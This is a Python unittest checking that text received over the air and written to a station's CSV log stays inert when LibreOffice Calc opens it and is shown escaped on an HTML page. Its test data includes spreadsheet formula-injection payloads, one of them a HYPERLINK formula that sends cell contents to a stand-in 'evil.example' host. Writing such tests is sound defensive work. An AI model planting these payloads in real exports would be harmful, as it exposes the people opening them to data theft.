"""The over log opened in a spreadsheet (LibreOffice Calc, headless): a
caller's text that a spreadsheet would take as a formula or a link is text
there, and the station, reading its log back for the operator's page, shows
it as the caller sent it."""

import html
import os
import re
import shutil
import subprocess
import tempfile
import time
import unittest

import harness as h
from test_overs import make_signal
from test_overspage_figures import over_in_netns

# A caller's text as sent; fdv_mod's \r closes the message.
HOSTILE = ['=HYPERLINK("http://evil.example/?"&A1,"M17 click")', "@SUM(1+1)", "-2+3"]


def soffice_path():
    return shutil.which("soffice")


def to_fods(soffice, csv_path, outdir):
    """The CSV converted by LibreOffice to a flat OpenDocument spreadsheet:
    its XML text, and the seconds the conversion took."""
    home = os.path.join(outdir, "home")
    os.makedirs(home, exist_ok=True)
    started = time.monotonic()
    proc = subprocess.run([soffice, "--headless", "--norestore", "--convert-to", "fods", "--outdir", outdir,
                           csv_path], env=dict(os.environ, HOME=home), stdin=subprocess.DEVNULL,
                          stdout=subprocess.PIPE, stderr=subprocess.STDOUT, timeout=300)
    took = time.monotonic() - started
    fods = os.path.join(outdir, os.path.splitext(os.path.basename(csv_path))[0] + ".fods")
    assert proc.returncode == 0 and os.path.exists(fods), proc.stdout.decode(errors="replace")
    with open(fods, encoding="utf-8") as f:
        return f.read(), took


class SpreadsheetTest(unittest.TestCase):
    def test_text_from_the_air_is_text_in_a_spreadsheet(self):
        soffice = soffice_path()
        if soffice is None:
            self.skipTest("LibreOffice not installed (Debian package libreoffice-calc-nogui)")
        audio = b""
        until = []
        for text in HOSTILE:
            audio += make_signal("700D", text=text + r"\r", seconds=8 + len(text) // 3) + h.silence(6.0)
            until += ["RX txtMsg: " + text, "state: Rx Idle"]
        with tempfile.TemporaryDirectory(prefix="kestrel-sheet-") as work:
            log = os.path.join(work, "overs.csv")
            over_in_netns(self, audio, ["--overlog", log], work, until=until)
            with open(log, encoding="utf-8") as f:
                written = f.read()
            sheet, took = to_fods(soffice, log, work)
            # read back at the next start, for the page
            page = os.path.join(work, "overs.html")
            over_in_netns(self, make_signal("700D", text=r"hello\r", seconds=6),
                          ["--overlog", log, "--overspage", page], work, until=("RX txtMsg: hello", "state: Rx Idle"))
            with open(page, encoding="utf-8") as f:
                shown = f.read()
        print("LibreOffice converted the log in %.1f s" % took)
        print(written)
        self.assertEqual(re.findall(r"table:formula=\"[^\"]*\"", sheet), [])
        self.assertNotIn("evil.example/?&quot;&amp;[.A1]", sheet)
        cells = [html.unescape(c) for c in re.findall(r"<text:p>([^<]*)</text:p>", sheet)]
        rows = written.splitlines()[1:]
        self.assertEqual(len(rows), len(HOSTILE))
        for text, row in zip(HOSTILE, rows):
            self.assertIn('"\'%s"' % text.replace('"', '""'), row)
            # the spreadsheet shows the text behind the apostrophe, as text
            self.assertIn("'" + text, cells)
            # the page, read back from the log, shows what the caller sent
            self.assertIn("<td>%s</td>" % html.escape(text, quote=True).replace("&#x27;", "&#39;"), shown)


if __name__ == "__main__":
    unittest.main()
